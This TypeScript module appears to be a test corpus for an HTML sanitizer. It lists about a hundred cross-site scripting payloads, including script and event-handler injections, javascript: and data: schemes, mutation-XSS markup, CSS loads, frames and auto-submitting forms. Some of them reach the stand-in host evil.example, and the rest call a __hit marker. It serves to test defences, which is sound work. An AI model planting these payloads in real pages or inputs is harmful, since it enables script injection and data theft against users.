// Hostile HTML, as a server text (an article, a message, an agreement, a price list, the
// membership rules, the campus notice, bargain rules) could carry it. A payload that
// gets to run calls __hit(<its id>) or opens a dialog; one that loads or leaves reaches
// evil.example. Pictures, audio and video that a text names plainly by an http(s) address are
// content, not tricks, and are left out: the page policy decides on them.

export type Family =
  'script' | 'handler' | 'scheme' | 'svg-mathml' | 'mutation' | 'css' | 'refresh' | 'frame' | 'base' | 'form';

/**
 * One trick with what is needed to report on it. The journeys get payloads through the texts built
 * at the end, where several may share one text.
 */
export interface Payload {
  /**
   * Must be unique and free of spaces, since labels join ids with a space. Most payloads that run
   * pass their own id to `__hit`, so the two spellings have to be changed together; `img-data-svg`
   * and `svg-use` pass 1 instead, so for them the argument does not name the payload.
   */
  id: string;
  /**
   * More than a heading: it decides whether the payload stands alone or is grouped, and groups
   * never mix families.
   */
  family: Family;
  html: string;
}

/**
 * The `.example` ending is reserved and belongs to no real site. Payloads whose trick lies in how
 * the address is spelt, such as `img-backslash` or `img-tab-host`, write the host out by hand, so
 * changing this constant does not change them.
 */
const EVIL = 'https://evil.example';

/**
 * Each row is family, id, html. The last two are both plain strings, so swapping them compiles
 * without complaint. Rows are template literals, in which a doubled backslash stands for one:
 * `u\\72l(` reaches the page as `u\72l(`. The order matters as well, because a row added in the
 * middle of a grouped family shifts later ones into other texts and changes their labels.
 */
const entries: [Family, string, string][] = [
  // scripts, however spelt or wrapped
  ['script', 'script-inline', `<p>a</p><script>__hit('script-inline')</script>`],
  ['script', 'script-src', `<script src="${EVIL}/x.js"></script>`],
  ['script', 'script-data', `<script src="data:text/javascript,__hit('script-data')"></script>`],
  ['script', 'script-module', `<script type="module">__hit('script-module')</script>`],
  ['script', 'script-split', `<scr<script>ipt>__hit('script-split')</scr</script>ipt>`],
  ['script', 'script-nested', `<<script>script>__hit('script-nested')<</script>/script>`],
  ['script', 'script-upper', `<SCRIPT>__hit('script-upper')</SCRIPT>`],
  ['script', 'script-svg', `<svg><script>__hit('script-svg')</script></svg>`],
  ['script', 'script-svg-href', `<svg><script href="data:text/javascript,__hit('script-svg-href')"></script></svg>`],
  ['script', 'script-math', `<math><script>__hit('script-math')</script></math>`],

  // event handlers
  ['handler', 'img-onerror', `<img src="x" onerror="__hit('img-onerror')">`],
  ['handler', 'img-onerror-case', `<IMG SRC=x OnErRoR=__hit('img-onerror-case')>`],
  ['handler', 'img-slash', `<img/src/onerror=__hit('img-slash')>`],
  [
    'handler',
    'img-onload-data',
    `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="__hit('img-onload-data')">`,
  ],
  ['handler', 'body-onload', `<body onload="__hit('body-onload')">x</body>`],
  ['handler', 'svg-onload', `<svg onload="__hit('svg-onload')"></svg>`],
  ['handler', 'details-ontoggle', `<details open ontoggle="__hit('details-ontoggle')"><summary>s</summary>x</details>`],
  ['handler', 'video-source-onerror', `<video><source src="x" onerror="__hit('video-source-onerror')"></video>`],
  ['handler', 'audio-onerror', `<audio src="x" onerror="__hit('audio-onerror')"></audio>`],
  ['handler', 'input-onfocus', `<input autofocus onfocus="__hit('input-onfocus')">`],
  ['handler', 'marquee-onstart', `<marquee onstart="__hit('marquee-onstart')">m</marquee>`],
  ['handler', 'div-onmouseover', `<div onmouseover="__hit('div-onmouseover')" style="height:40px">hover</div>`],
  ['handler', 'onerror-entity', `<img src=x onerror="&#95;&#95;hit('onerror-entity')">`],
  ['handler', 'style-onload', `<style onload="__hit('style-onload')"></style>`],
  ['handler', 'animation-start', `<p style="animation:zd-spin 1s" onanimationstart="__hit('animation-start')">x</p>`],

  // schemes and address tricks
  ['scheme', 'a-javascript', `<a href="javascript:__hit('a-javascript')">x</a>`],
  ['scheme', 'a-javascript-case', `<a href="JaVaScRiPt:__hit('a-javascript-case')">x</a>`],
  ['scheme', 'a-javascript-tab', `<a href="java&#09;script:__hit('a-javascript-tab')">x</a>`],
  [
    'scheme',
    'a-javascript-entities',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__hit('a-javascript-entities')">x</a>`,
  ],
  ['scheme', 'a-javascript-space', `<a href=" &#14;javascript:__hit('a-javascript-space')">x</a>`],
  ['scheme', 'a-vbscript', `<a href="vbscript:msgbox(1)">x</a>`],
  ['scheme', 'a-data-html', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`],
  ['scheme', 'img-javascript', `<img src="javascript:__hit('img-javascript')">`],
  [
    'scheme',
    'img-data-svg',
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='__hit(1)'/>">`,
  ],
  ['scheme', 'img-protocol-relative', `<img src="//evil.example/p.png">`],
  ['scheme', 'img-backslash', `<img src="\\\\evil.example\\p.png">`],
  ['scheme', 'img-slash-backslash', `<img src="/\\evil.example/p.png">`],
  ['scheme', 'img-at-host', `<img src="@evil.example/p.png">`],
  ['scheme', 'img-tab-host', `<img src="/&#09;/evil.example/p.png">`],
  ['scheme', 'video-poster-javascript', `<video poster="javascript:__hit('video-poster-javascript')"></video>`],
  ['scheme', 'srcset', `<img src="/static/logo.png" srcset="${EVIL}/s.png 2x">`],
  [
    'scheme',
    'picture-source-srcset',
    `<picture><source srcset="${EVIL}/ps.png"><img src="/static/logo.png"></picture>`,
  ],
  ['scheme', 'a-ping', `<a href="/pages/tab/tab01/index" ping="${EVIL}/ping">x</a>`],

  // SVG and MathML
  [
    'svg-mathml',
    'svg-a-xlink',
    `<svg><a xlink:href="javascript:__hit('svg-a-xlink')"><text x="10" y="20">x</text></a></svg>`,
  ],
  [
    'svg-mathml',
    'svg-animate-href',
    `<svg><a><animate attributeName="href" values="javascript:__hit('svg-animate-href')"/><text x="10" y="20">x</text></a></svg>`,
  ],
  ['svg-mathml', 'svg-set-onload', `<svg><set attributeName="onload" to="__hit('svg-set-onload')"/></svg>`],
  [
    'svg-mathml',
    'svg-animate-onbegin',
    `<svg><animate onbegin="__hit('svg-animate-onbegin')" attributeName="x" dur="1s"/></svg>`,
  ],
  [
    'svg-mathml',
    'svg-foreignobject',
    `<svg><foreignObject><img src="x" onerror="__hit('svg-foreignobject')"></foreignObject></svg>`,
  ],
  [
    'svg-mathml',
    'svg-image',
    `<svg><image href="${EVIL}/i.png"/><image xlink:href="x" onerror="__hit('svg-image')"/></svg>`,
  ],
  [
    'svg-mathml',
    'svg-use',
    `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='__hit(1)'/&gt;&lt;/svg&gt;#x"/></svg>`,
  ],
  [
    'svg-mathml',
    'svg-feimage',
    `<svg><filter id="f"><feImage href="${EVIL}/fe.png"/></filter><rect width="9" height="9" filter="url(#f)"/></svg>`,
  ],
  ['svg-mathml', 'svg-desc-img', `<svg><desc><img src="x" onerror="__hit('svg-desc-img')"></desc></svg>`],
  ['svg-mathml', 'math-href', `<math href="javascript:__hit('math-href')"><mi>x</mi></math>`],
  [
    'svg-mathml',
    'math-maction',
    `<math><maction actiontype="statusline" xlink:href="javascript:__hit('math-maction')"><mi>x</mi></maction></math>`,
  ],
  [
    'svg-mathml',
    'math-mglyph',
    `<math><mtext><mglyph><svg><mtext><style><img src=x onerror="__hit('math-mglyph')"></style></mtext></svg></mglyph></mtext></math>`,
  ],

  // markup that reads differently after a second parse
  ['mutation', 'mx-noscript', `<noscript><p title="</noscript><img src=x onerror=__hit('mx-noscript')>"></noscript>`],
  ['mutation', 'mx-svg-style', `<svg></p><style><a id="</style><img src=1 onerror=__hit('mx-svg-style')>">`],
  [
    'mutation',
    'mx-math-table',
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__hit('mx-math-table')&gt;">`,
  ],
  [
    'mutation',
    'mx-form-math',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=__hit('mx-form-math')>`,
  ],
  ['mutation', 'mx-svg-style-img', `<svg><style><img src=x onerror=__hit('mx-svg-style-img')></style></svg>`],
  ['mutation', 'mx-template', `<template><img src=x onerror=__hit('mx-template')></template>`],
  ['mutation', 'mx-xmp', `<xmp><img src=x onerror=__hit('mx-xmp')></xmp>`],
  ['mutation', 'mx-comment', `<!--><img src=x onerror=__hit('mx-comment')>-->`],
  ['mutation', 'mx-textarea', `<textarea><img src=x onerror=__hit('mx-textarea')></textarea>`],
  ['mutation', 'mx-title', `<title><img src=x onerror=__hit('mx-title')></title>`],
  ['mutation', 'mx-unclosed-attr', `<img src="x" alt="<img src=x onerror=__hit('mx-unclosed-attr')>`],
  [
    'mutation',
    'mx-selectedcontent',
    `<select><option><img src=x onerror=__hit('mx-selectedcontent')></option></select>`,
  ],

  // styles that load, run or cover
  ['css', 'style-import', `<style>@import '${EVIL}/i.css';</style><p>x</p>`],
  ['css', 'style-background', `<style>p{background:url(${EVIL}/b.png)}</style><p>x</p>`],
  ['css', 'attr-background-url', `<div style="background:url(${EVIL}/s.png)">x</div>`],
  ['css', 'attr-background-escaped', `<div style="background-image:u\\72l(${EVIL}/e.png)">x</div>`],
  ['css', 'attr-background-comment', `<div style="background-image:url/**/(${EVIL}/c.png)">x</div>`],
  ['css', 'attr-image-set', `<div style="background-image:image-set('${EVIL}/is.png' 1x)">x</div>`],
  ['css', 'attr-list-style', `<ul style="list-style-image:url(${EVIL}/li.png)"><li>x</li></ul>`],
  ['css', 'attr-cursor', `<div style="cursor:url(${EVIL}/c.cur),auto">x</div>`],
  ['css', 'attr-mask', `<div style="mask-image:url(${EVIL}/m.svg);-webkit-mask-image:url(${EVIL}/wm.svg)">x</div>`],
  ['css', 'attr-border-image', `<div style="border:4px solid;border-image:url(${EVIL}/bi.png) 30">x</div>`],
  ['css', 'attr-content', `<p style="content:url(${EVIL}/ct.png)">x</p>`],
  ['css', 'attr-expression', `<div style="width:expression(__hit('attr-expression'))">x</div>`],
  [
    'css',
    'table-background',
    `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/td.png">x</td></tr></table>`,
  ],
  ['css', 'link-stylesheet', `<link rel="stylesheet" href="${EVIL}/l.css"><p>x</p>`],
  ['css', 'link-preload', `<link rel="prefetch" href="${EVIL}/pf"><link rel="dns-prefetch" href="//evil.example">`],

  // refreshes and redirects
  ['refresh', 'meta-refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  [
    'refresh',
    'meta-refresh-javascript',
    `<meta http-equiv="refresh" content="0;url=javascript:__hit('meta-refresh-javascript')">`,
  ],
  ['refresh', 'meta-refresh-self', `<meta http-equiv="refresh" content="0">`],
  ['refresh', 'meta-refresh-svg', `<svg><meta http-equiv="refresh" content="0;url=${EVIL}/svg"></svg>`],
  ['refresh', 'meta-csp', `<meta http-equiv="Content-Security-Policy" content="default-src *"><p>x</p>`],

  // frames and embeds
  ['frame', 'iframe-src', `<iframe src="${EVIL}/f.html"></iframe>`],
  ['frame', 'iframe-srcdoc', `<iframe srcdoc="&lt;script&gt;__hit('iframe-srcdoc')&lt;/script&gt;"></iframe>`],
  ['frame', 'iframe-javascript', `<iframe src="javascript:__hit('iframe-javascript')"></iframe>`],
  ['frame', 'frameset', `<frameset><frame src="${EVIL}/frame.html"></frameset>`],
  ['frame', 'object-data', `<object data="${EVIL}/o.html"></object>`],
  ['frame', 'object-data-html', `<object data="data:text/html,<script>__hit('object-data-html')</script>"></object>`],
  ['frame', 'embed-src', `<embed src="${EVIL}/e.svg">`],
  ['frame', 'portal', `<portal src="${EVIL}/portal"></portal>`],

  // base addresses
  ['base', 'base-href', `<base href="${EVIL}/"><img src="logo.png"><a href="rel">x</a>`],
  ['base', 'base-javascript', `<base href="javascript:__hit('base-javascript')//"><a href="/x">x</a>`],
  ['base', 'base-target', `<base target="_blank"><a href="/pages/tab/tab01/index">x</a>`],

  // forms that submit, alone or with a button
  [
    'form',
    'form-action',
    `<form action="${EVIL}/f" method="post"><input name="a" value="b"><button>go</button></form>`,
  ],
  ['form', 'button-formaction', `<button formaction="javascript:__hit('button-formaction')">go</button>`],
  ['form', 'input-image', `<input type="image" src="${EVIL}/ii.png">`],
  [
    'form',
    'form-autosubmit',
    `<form id="f" action="${EVIL}/auto"></form><img src=x onerror="document.getElementById('f').submit()">`,
  ],
];

/**
 * Keeps the order of the rows, so position in the table carries through to the grouping below.
 */
export const CORPUS: Payload[] = entries.map(([family, id, html]) => ({ id, family, html }));

/**
 * Payloads that change how what follows them is read (unclosed raw text, foreign content, a
 * body or frameset of their own, a base address) make a text of their own; the others are
 * whole elements that leave the parser as they found it, and share a text with a few of their
 * family, so the corpus takes fewer page loads.
 */
const ALONE_FAMILIES = new Set<Family>(['mutation', 'svg-mathml', 'base']);
/**
 * Single payloads to be kept apart although their families share texts. They are matched by id as
 * plain strings, so renaming a row without renaming it here quietly moves it into a shared text.
 */
const ALONE = new Set(['script-split', 'script-nested', 'body-onload', 'frameset', 'meta-csp']);
/**
 * A larger number means fewer page loads but a longer list of suspects when a shared text fails,
 * since its label names all the payloads in it.
 */
const PER_TEXT = 6;

/**
 * What a journey draws in one go: one payload, or up to `PER_TEXT` of the same family.
 */
export interface HostileText {
  /** The payload ids the text holds. */
  label: string;
  /**
   * A lone payload is given exactly as written; grouped ones are each wrapped in a `div`.
   */
  html: string;
}

/**
 * Works in two passes: the first emits the lone payloads and sorts the rest by family, the second
 * cuts each family into groups. The result therefore starts with the lone texts in table order
 * (`script-split` comes first), followed by the shared ones.
 */
function texts(): HostileText[] {
  const out: HostileText[] = [];
  // A Map returns its keys in the order they were first added, so the shared texts keep the order
  // of families in the table and come out the same on each run.
  const shared = new Map<Family, Payload[]>();
  // A family gets its list when its first shared payload turns up, so no list in the Map is empty
  // and the second pass cannot produce an empty text.
  for (const payload of CORPUS) {
    // Either rule is enough to stand alone: the whole family is listed, or this one id is.
    // `meta-csp` stands alone by its id while the other four of the refresh family share a text.
    if (ALONE_FAMILIES.has(payload.family) || ALONE.has(payload.id))
      out.push({ label: payload.id, html: payload.html });
    else shared.set(payload.family, [...(shared.get(payload.family) ?? []), payload]);
  }
  // Runs only after all payloads are sorted, because a group can be cut only once its family is
  // complete.
  for (const payloads of shared.values()) {
    // Steps through a family in sixes. The script family has 10 rows, of which `script-split` and
    // `script-nested` stand alone; the 8 left start groups at 0 and 6, giving one text of six and
    // one of two.
    for (let i = 0; i < payloads.length; i += PER_TEXT) {
      // `slice` stops at the end of the list, so the last group may be shorter: the frame family
      // has 7 shared payloads, and its second text holds only `portal`.
      const group = payloads.slice(i, i + PER_TEXT);
      // The `div` around each payload keeps its markup apart from its neighbours', which holds
      // only for payloads that close what they open; that is why the others are emitted alone
      // above. Ids appear in the label in the same order as the payloads in the text.
      out.push({ label: group.map((p) => p.id).join(' '), html: group.map((p) => `<div>${p.html}</div>`).join('\n') });
    }
  }
  return out;
}

/**
 * Built once, when the module loads. `texts` reads `ALONE`, `ALONE_FAMILIES`, `PER_TEXT` and
 * `CORPUS`, so this line has to stay below them; moved above, it would throw on a constant not yet
 * set. The 102 payloads give 47 texts: 32 stand alone (12 mutation, 12 SVG and MathML, 3 base and
 * the 5 listed by id), and the other 70 fill 15 shared texts.
 */
export const TEXTS = texts();
